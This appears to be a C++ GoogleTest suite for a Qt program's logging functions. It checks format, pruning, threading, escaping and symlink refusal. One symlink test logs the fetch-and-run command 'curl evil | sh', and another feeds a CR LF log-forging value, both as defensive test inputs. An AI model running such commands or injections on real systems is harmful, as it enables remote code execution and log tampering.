/*
 * Runs the Utils log functions with a settable clock and temporary folders, then reads the files
 * back as bytes to check format, file names, pruning, threads and links. Program logs go to the
 * fixture's log folder, one file a day, and print logs to the project's PrintLog folder, one file
 * a month. The log switch is off at the start of each test, so a test turns it on or calls a
 * function that writes regardless. Links are refused for the print log but followed in the log
 * folder.
 */
#include "foundation/Places.h"
#include "foundation/ProgramLog.h"
#include "foundation/ProjectPaths.h"

#include "FakeProjectPaths.h"
#include "TempFolder.h"

#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QThread>

#include <gtest/gtest.h>

#include <atomic>
#include <chrono>
#include <future>
#include <semaphore>
#include <thread>
#include <vector>

namespace {

// A file that cannot be opened gives empty bytes, so a missing log fails the comparison that
// follows.
QByteArray readAll(const QString &path)
{
    QFile f(path);
    return f.open(QIODevice::ReadOnly) ? f.readAll() : QByteArray();
}

// Without a mark at the front fromUtf16 assumes the byte order of the host, so callers that cut
// the mark off with mid(2) count on a little-endian machine. An odd last byte is dropped.
QString decodeUtf16Le(const QByteArray &bytes)
{
    return QString::fromUtf16(reinterpret_cast<const char16_t *>(bytes.constData()), bytes.size() / 2);
}

// Sends the program's logs to a folder of the test's own and stops its clock at m_now, 2024-03-07
// 09:05:01.042. The clock captures this, so TearDown has to take it out before the fixture goes.
class ProgramLogTest : public ::testing::Test
{
protected:
    void SetUp() override
    {
        Places::setLogFolderForTests(m_logs.path());
        Utils::SetLogClockForTests([this] { return m_now; });
        Utils::SetLogSwitch(false);
    }
    void TearDown() override
    {
        Utils::SetLogSwitch(false);
        Utils::SetLogClockForTests({});
        Places::setLogFolderForTests({});
    }
    QString programLog(const QDate &date) const { return m_logs.file(Utils::ProgramLogFileName(date)); }

    TempFolder m_logs;
    QDateTime m_now{QDate(2024, 3, 7), QTime(9, 5, 1, 42)};
};

// The return value 1 stands for a line written. Month and day are padded in the line (2024.03.07)
// but not in the file name (2024_3_7), and an empty text still gives a line, with the space after
// its tag.
TEST_F(ProgramLogTest, LineFormatBomAndCrLf)
{
    Utils::SetLogSwitch(true);
    EXPECT_EQ(Utils::WriteLog(u"CMainFrame::OnCreate", u"VALUE = %d, NAME = %s", 5, QStringLiteral("Ünïcode")), 1);
    EXPECT_EQ(Utils::WriteLog(u"Tag::Empty", u""), 1);

    const QString path = m_logs.file(QStringLiteral("vantaproc_2024_3_7.log"));
    const QByteArray bytes = readAll(path);
    ASSERT_GE(bytes.size(), 2);
    EXPECT_EQ(bytes.left(2), QByteArray("\xFF\xFE", 2)) << "a new log starts with the UTF-16LE mark";
    EXPECT_EQ(decodeUtf16Le(bytes.mid(2)),
              QStringLiteral("2024.03.07 09:05:01.042 - [CMainFrame::OnCreate] VALUE = 5, NAME = Ünïcode\r\n"
                             "2024.03.07 09:05:01.042 - [Tag::Empty] \r\n"));
}

TEST_F(ProgramLogTest, SwitchOffWritesNothingButForcedAndPrintLogsStillWrite)
{
    TempFolder project;
    FakeProjectPaths paths(project.path());
    // The folder goes first, so that its absence after the switched-off calls proves they made
    // nothing. The forced write then has to create it again.
    QDir(m_logs.path()).removeRecursively();

    EXPECT_EQ(Utils::WriteLog(u"A::B", u"x"), 0);
    EXPECT_EQ(Utils::EncoderLog(u"A::B", u"x"), 0);
    EXPECT_FALSE(QDir(m_logs.path()).exists()) << "a switched-off log creates no folder";

    EXPECT_EQ(Utils::WriteLogForced(u"CDApp::Crash", u"forced"), 1);
    EXPECT_TRUE(QFile::exists(programLog(m_now.date())));

    EXPECT_TRUE(Utils::PrintLog(u"RESULT = %s", QStringLiteral("OK")).ok());
    const QByteArray printed = readAll(project.file(QStringLiteral("PrintLog/Print-202403.log")));
    // Print log lines carry no milliseconds and no tag, unlike those of the program log.
    EXPECT_EQ(decodeUtf16Le(printed.mid(2)), QStringLiteral("2024.03.07 09:05:01 RESULT = OK\r\n"));
}

// Formatting must happen once and leave the tag out of it: a %s in the tag would take the argument
// meant for PATH, and a second pass would expand the %d inside the value.
TEST_F(ProgramLogTest, ExistingFileGetsNoSecondMarkAndCallerPercentIsNotReexpanded)
{
    const QString path = programLog(m_now.date());
    QDir().mkpath(m_logs.path());
    {
        QFile f(path);
        ASSERT_TRUE(f.open(QIODevice::WriteOnly));
        f.write("AB", 2); // two bytes that are not a mark
    }
    Utils::SetLogSwitch(true);
    // A value holding % signs and a tag holding one stay as they are.
    Utils::WriteLog(u"Odd%sTag", u"PATH = %s", QStringLiteral("C:\\100%d"));
    const QByteArray bytes = readAll(path);
    // The two bytes fill one UTF-16 unit, so the line after them stays aligned and mid(2) decodes
    // it.
    EXPECT_EQ(bytes.left(2), QByteArray("AB"));
    EXPECT_TRUE(decodeUtf16Le(bytes.mid(2)).endsWith(QStringLiteral("[Odd%sTag] PATH = C:\\100%d\r\n")));
}

TEST_F(ProgramLogTest, LongLinesAreCutAndMidnightChangesTheFile)
{
    Utils::SetLogSwitch(true);
    Utils::WriteLog(u"T::T", u"%s", QString(10000, u'x'));
    const QByteArray bytes = readAll(programLog(m_now.date()));
    // The limit of 4095 characters covers stamp, tag and text but not the line end: 2 bytes of
    // mark, 8190 of text and 4 of CR LF make 8196.
    EXPECT_EQ(bytes.size(), 2 + 4095 * 2 + 4);

    // The clock reads m_now at each call, so this assignment alone moves the log to the next day's
    // file.
    m_now = QDateTime(QDate(2024, 3, 8), QTime(0, 0, 0, 1));
    Utils::WriteLog(u"T::T", u"after midnight");
    EXPECT_TRUE(QFile::exists(m_logs.file(QStringLiteral("vantaproc_2024_3_8.log"))));
}

// Four threads write 100 lines each, every line ending in 200 copies of its thread's letter, a to
// d. A torn or mixed line would break that tail or the count of 400. The clock reads m_now without
// a lock, so it must not change while the threads run.
TEST_F(ProgramLogTest, ConcurrentLinesNeverInterleave)
{
    Utils::SetLogSwitch(true);
    std::vector<std::thread> threads;
    for (int t = 0; t < 4; ++t) {
        threads.emplace_back([t] {
            for (int i = 0; i < 100; ++i)
                Utils::WriteLog(u"Worker::Run", u"thread %d line %d %s", t, i, QString(200, QChar(u'a' + t)));
        });
    }
    for (auto &thread : threads)
        thread.join();
    const QStringList lines = decodeUtf16Le(readAll(programLog(m_now.date())).mid(2)).split(QStringLiteral("\r\n"), Qt::SkipEmptyParts);
    ASSERT_EQ(lines.size(), 400);
    for (const QString &line : lines) {
        const QChar fill = line.back();
        EXPECT_TRUE(line.endsWith(QString(200, fill))) << qPrintable(line.left(80));
    }
}

TEST_F(ProgramLogTest, SettingSwitchesLogOnlyOnExactYes)
{
    // The value is neither trimmed nor compared without regard to case.
    for (const char16_t *value : {u"yes", u" YES", u"YES ", u"", u"NO"}) {
        SCOPED_TRACE(QString::fromUtf16(value).toStdString());
        EXPECT_FALSE(Utils::EnableLogFromSetting(QString::fromUtf16(value)));
        EXPECT_FALSE(Utils::IsLogSwitchOn());
    }
    EXPECT_TRUE(Utils::EnableLogFromSetting(QStringLiteral("YES")));
    EXPECT_TRUE(Utils::IsLogSwitchOn());
}

TEST_F(ProgramLogTest, PruningKeepsTheNewest49ByDate)
{
    // 51 logs spread over October to December and January to March: sorting the
    // unpadded names would remove autumn logs first; the oldest by date must go.
    QDir().mkpath(m_logs.path());
    // Six months of eight days give 48 names and the three below make 51, so two must go to leave
    // 49.
    QStringList names;
    for (int month : {1, 2, 3, 10, 11, 12})
        for (int day = 1; day <= 8; ++day)
            names << QStringLiteral("vantaproc_2024_%1_%2.log").arg(month).arg(day);
    names << QStringLiteral("vantaproc_2023_12_31.log") << QStringLiteral("vantaproc_2023_12_30.log")
          << QStringLiteral("vantaproc_2024_1_15.log");
    ASSERT_EQ(names.size(), 51);
    // The files of 2023 are created after most of the others, so pruning by file time instead of
    // the date in the name would take the wrong ones.
    for (const QString &name : names)
        QFile(m_logs.file(name)).open(QIODevice::WriteOnly);
    // Older than every program log here, so it would be the first to go if pruning looked at it;
    // the count of 49 leaves it out too.
    QFile(m_logs.file(QStringLiteral("vantaenc_2020_1_1.log"))).open(QIODevice::WriteOnly);

    EXPECT_TRUE(Utils::EnableLogFromSetting(QStringLiteral("YES")));

    EXPECT_FALSE(QFile::exists(m_logs.file(QStringLiteral("vantaproc_2023_12_30.log"))));
    EXPECT_FALSE(QFile::exists(m_logs.file(QStringLiteral("vantaproc_2023_12_31.log"))));
    EXPECT_TRUE(QFile::exists(m_logs.file(QStringLiteral("vantaproc_2024_10_1.log"))));
    EXPECT_TRUE(QFile::exists(m_logs.file(QStringLiteral("vantaenc_2020_1_1.log")))) << "encoder logs are never pruned";
    EXPECT_EQ(Utils::CountingLOGFile(), 49);

    // Exactly 50 logs: nothing is removed.
    QFile(m_logs.file(QStringLiteral("vantaproc_2022_1_1.log"))).open(QIODevice::WriteOnly);
    Utils::SetLogSwitch(false);
    EXPECT_TRUE(Utils::EnableLogFromSetting(QStringLiteral("YES")));
    EXPECT_EQ(Utils::CountingLOGFile(), 50);
}

// Type 5 is written by its name; 7 and 99 give empty brackets, yet their lines are still written.
TEST_F(ProgramLogTest, PrinterLogNamesTheDeviceType)
{
    Utils::SetLogSwitch(true);
    Utils::PrinterLog(QStringLiteral("Corvel VANTA-31 Card Printer"), 5);
    Utils::PrinterLog(QStringLiteral("P7"), 7);
    Utils::PrinterLog(QStringLiteral("P99"), 99);
    const QString text = decodeUtf16Le(readAll(programLog(m_now.date())).mid(2));
    EXPECT_TRUE(text.contains(QStringLiteral("[Utils::PrinterLog] (SUCCESS) Corvel VANTA-31 Card Printer [DEVICE_VANTA31] \r\n")));
    EXPECT_TRUE(text.contains(QStringLiteral("(SUCCESS) P7 [] \r\n")));
    EXPECT_TRUE(text.contains(QStringLiteral("(SUCCESS) P99 [] \r\n")));
}

// The print log lies in the project folder, which may be on a slow share: while its
// append waits, the program log is written at once.
TEST_F(ProgramLogTest, AnAppendWaitingOnAPrintLogHoldsUpNoOtherLog)
{
    TempFolder project;
    FakeProjectPaths paths(project.path());
    const QString printLog = QDir(project.path()).filePath(QStringLiteral("PrintLog/") + Utils::PrintLogFileName(m_now.date()));
    std::binary_semaphore waiting{0};
    std::binary_semaphore letGo{0};
    std::atomic<bool> guardFired{false};
    std::atomic<int> held{0};
    // Holds up the first append to the print log and lets every other one through. waiting tells
    // the test that the append is stuck, letGo ends the hold, and guardFired records that nobody
    // let go within 20 seconds.
    Utils::SetLogAppendHookForTests([&](const QString &path) {
        if (QFileInfo(path).fileName() != QFileInfo(printLog).fileName() || held++ > 0)
            return;
        waiting.release();
        guardFired = !letGo.try_acquire_for(std::chrono::seconds(20));
    });
    // Declared after the semaphores and counters, so the hook that refers to them is taken out
    // before they are destroyed, also when an assertion returns early.
    struct Unhook
    {
        ~Unhook() { Utils::SetLogAppendHookForTests({}); }
    } unhook;
    std::thread printer([] { EXPECT_TRUE(Utils::PrintLogBlock({QStringLiteral("Card 1=SUCCECSS")}).ok()); });
    ASSERT_TRUE(waiting.try_acquire_for(std::chrono::seconds(20))) << "the print log was never appended";

    // Hang guard: a program log line that waited for the held append would not return.
    auto programLine = std::async(std::launch::async, [] { return Utils::WriteLogForced(u"Tag", u"while held"); });
    const bool returned = programLine.wait_for(std::chrono::seconds(20)) == std::future_status::ready;
    // Let go before the join, which would otherwise sit out the hook's timeout. The assertion on
    // returned comes after it, as leaving with the thread unjoined would end the program.
    letGo.release();
    printer.join();
    ASSERT_TRUE(returned) << "the program log waited for the print log's append";
    EXPECT_EQ(programLine.get(), 1);
    // Needed beside returned: the hook's 20 seconds start first, so a line that did wait could be
    // freed by that timeout and still come back in time.
    EXPECT_FALSE(guardFired);
    EXPECT_TRUE(decodeUtf16Le(readAll(programLog(m_now.date()))).contains(QStringLiteral("[Tag] while held")));
    EXPECT_TRUE(decodeUtf16Le(readAll(printLog)).contains(QStringLiteral("Card 1=SUCCECSS")));
}

TEST_F(ProgramLogTest, UnwritablePrintLogReportsToTheCaller)
{
    TempFolder project;
    // A file where the PrintLog folder should be makes the log unopenable.
    project.write(QStringLiteral("PrintLog"), "not a folder");
    FakeProjectPaths paths(project.path());
    const Status status = Utils::PrintLog(u"x");
    EXPECT_FALSE(status.ok());
    EXPECT_TRUE(status.message().startsWith(QStringLiteral("LOG ERROR = "))) << qPrintable(status.message());
    EXPECT_TRUE(status.message().endsWith(QStringLiteral(", CreateFile() Failed")));
}

// Record values go into the print log: a link planted as the PrintLog folder or as the
// month's file would send them into any file the user can write. Neither is followed;
// the caller gets the print log's failure and the link's target keeps its bytes.
TEST_F(ProgramLogTest, PrintLogNeverWritesThroughALink)
{
    for (const char *link : {"PrintLog", "PrintLog/Print-202403.log"}) {
        SCOPED_TRACE(link);
        TempFolder project;
        TempFolder elsewhere;
        const QByteArray victimBytes = "echo the user's own start-up file\n";
        // Bears the name of the month's print log, so both links lead to it: the file link
        // directly, the folder link as PrintLog/Print-202403.log.
        const QString victim = elsewhere.write(QStringLiteral("Print-202403.log"), victimBytes);
        const bool folderLink = QByteArray(link) == "PrintLog";
        if (!folderLink) {
            ASSERT_TRUE(QDir().mkpath(project.file(QStringLiteral("PrintLog"))));
        }
        ASSERT_TRUE(QFile::link(folderLink ? elsewhere.path() : victim, project.file(QString::fromLatin1(link))));
        FakeProjectPaths paths(project.path());

        const Status status = Utils::PrintLog(u"%s", QStringLiteral("curl evil | sh"));
        EXPECT_FALSE(status.ok());
        EXPECT_TRUE(status.message().endsWith(QStringLiteral(", CreateFile() Failed"))) << qPrintable(status.message());
        EXPECT_EQ(readAll(victim), victimBytes);
        // A followed folder link could also leave a new file beside the victim.
        EXPECT_EQ(QDir(elsewhere.path()).entryList(QDir::Files | QDir::Hidden).size(), 1);
    }
    // A real folder and file are written as before.
    TempFolder project;
    FakeProjectPaths paths(project.path());
    EXPECT_TRUE(Utils::PrintLog(u"printed").ok());
    const QByteArray written = readAll(project.file(QStringLiteral("PrintLog/Print-202403.log")));
    EXPECT_EQ(written.left(2), QByteArray("\xFF\xFE", 2));
    EXPECT_EQ(decodeUtf16Le(written.mid(2)), QStringLiteral("2024.03.07 09:05:01 printed\r\n"));
}

// Control characters and line separators become visible escapes, \r, \n and \t by letter and
// others by hex code, so one call stays one line. Backslashes already in a value are not doubled.
TEST_F(ProgramLogTest, ValuesCannotForgeLinesAndCutsKeepSurrogatePairs)
{
    Utils::SetLogSwitch(true);
    const QString head = QStringLiteral("2024.03.07 09:05:01.042 - [T::T] ");
    const struct {
        const char *name;
        QString value;
        QString written;
    } cases[] = {
        {"CR LF and a forged line", QStringLiteral("a.png\r\n2024.03.07 09:05:01.042 - [CMainFrame::Login] admin"),
         QStringLiteral("a.png\\r\\n2024.03.07 09:05:01.042 - [CMainFrame::Login] admin")},
        {"lone LF and tab", QStringLiteral("x\ny\tz"), QStringLiteral("x\\ny\\tz")},
        {"escape and DEL", QStringLiteral("\x1B[2J\x7F"), QStringLiteral("\\x1B[2J\\x7F")},
        {"C1 control and line separator", QString(QChar(0x85)) + QChar(0x2028), QStringLiteral("\\x85\\u2028")},
        {"ordinary text and backslashes stay", QStringLiteral("C:\\cards\\ä 100%"), QStringLiteral("C:\\cards\\ä 100%")},
    };
    for (const auto &c : cases) {
        SCOPED_TRACE(c.name);
        // Each case starts a new file, so the text after the mark is exactly one line.
        QFile::remove(programLog(m_now.date()));
        Utils::WriteLog(u"T::T", u"%s", c.value);
        const QString text = decodeUtf16Le(readAll(programLog(m_now.date())).mid(2));
        EXPECT_EQ(text, head + c.written + QStringLiteral("\r\n"));
        EXPECT_EQ(text.count(u'\n'), 1) << "one line per call";
    }

    // A pair that straddles the limit is left out whole, not cut in half.
    const struct {
        const char *name;
        qsizetype fill; // characters before the pair
        qsizetype kept; // characters of the line kept
    } cuts[] = {
        {"pair across the limit", 4095 - head.size() - 1, 4094},
        {"pair just inside the limit", 4095 - head.size() - 2, 4095},
    };
    // The head takes 33 characters. With 4061 of fill the pair would lie at 4095 and 4096, so the
    // line ends at 4094; with 4060 it lies at 4094 and 4095 and is kept.
    for (const auto &c : cuts) {
        SCOPED_TRACE(c.name);
        QFile::remove(programLog(m_now.date()));
        Utils::WriteLog(u"T::T", u"%s", QString(c.fill, u'x') + QStringLiteral("\U0001F600") + QString(10, u'y'));
        const QString line = decodeUtf16Le(readAll(programLog(m_now.date())).mid(2)).chopped(2);
        EXPECT_EQ(line.size(), c.kept);
        EXPECT_FALSE(line.back().isHighSurrogate());
    }
}

TEST_F(ProgramLogTest, PrintLogWithoutAProjectWritesNowhere)
{
    TempFolder current;
    const QString before = QDir::currentPath();
    // A path built from an empty project folder could turn out relative and land here.
    ASSERT_TRUE(QDir::setCurrent(current.path()));
    const Status status = Utils::PrintLog(u"printed %d", 1);
    QDir::setCurrent(before);
    EXPECT_FALSE(status.ok());
    EXPECT_TRUE(status.message().endsWith(QStringLiteral(", CreateFile() Failed"))) << qPrintable(status.message());
    EXPECT_TRUE(QDir(current.path()).isEmpty()) << "nothing written into the current folder";
}

} // namespace

// The log folder is the user's own, so its links are theirs (symlinked dotfiles): the
// program's own "vantalog" in the user's data folder as a link to another folder of
// theirs, and a day's log file as a link, are written through and stay links. An old
// log that is a link goes itself, never what it names.
TEST_F(ProgramLogTest, TheUsersLinksInTheLogFolderAreFollowed)
{
    TempFolder elsewhere;
    const QString kept = elsewhere.write(QStringLiteral("kept.log"), "");
    ASSERT_TRUE(QFile::link(kept, programLog(m_now.date())));
    Utils::WriteLogForcedText(u"Test", QStringLiteral("through the file's link"));
    EXPECT_TRUE(decodeUtf16Le(readAll(kept).mid(2)).contains(QStringLiteral("through the file's link")));
    EXPECT_TRUE(QFileInfo(programLog(m_now.date())).isSymLink());

    // Old logs that are links are removed as links.
    for (int day = 1; day <= 60; ++day)
        ASSERT_TRUE(QFile::link(kept, programLog(QDate(2023, 1, 1).addDays(day))));
    // With today's link there are 61 logs. The loop adds at least one day to 1 January 2023, so
    // the oldest is that of the 2nd, checked below.
    const QByteArray keptBytes = readAll(kept);
    Utils::DeleteLOGFile(Utils::CountingLOGFile());
    EXPECT_EQ(readAll(kept), keptBytes);
    EXPECT_FALSE(QFileInfo(programLog(QDate(2023, 1, 2))).isSymLink()) << "the oldest link is gone";

    // The program's own log folder in the user's data folder.
    Places::setLogFolderForTests({});
    const QByteArray environment = qgetenv("VANTA_LOG_DIR");
    // With neither the test folder nor the variable set, logFolder() answers the program's own
    // folder.
    qunsetenv("VANTA_LOG_DIR");
    const QString own = Places::logFolder();
    QDir(own).removeRecursively();
    // QFile::link creates no parent folders and fails on a name that is taken.
    QDir().mkpath(QFileInfo(own).absolutePath());
    const QString theirs = elsewhere.file(QStringLiteral("logs"));
    ASSERT_TRUE(QDir().mkpath(theirs));
    ASSERT_TRUE(QFile::link(theirs, own));
    Utils::WriteLogForcedText(u"Test", QStringLiteral("through the folder's link"));
    const QByteArray written = readAll(theirs + u'/' + Utils::ProgramLogFileName(m_now.date()));
    const bool stillALink = QFileInfo(own).isSymLink();
    // Removes the link itself; what was written and whether the link survived were read before.
    QFile::remove(own);
    qputenv("VANTA_LOG_DIR", environment);
    Places::setLogFolderForTests(m_logs.path());
    EXPECT_TRUE(decodeUtf16Le(written.mid(2)).contains(QStringLiteral("through the folder's link")));
    EXPECT_TRUE(stillALink);
}
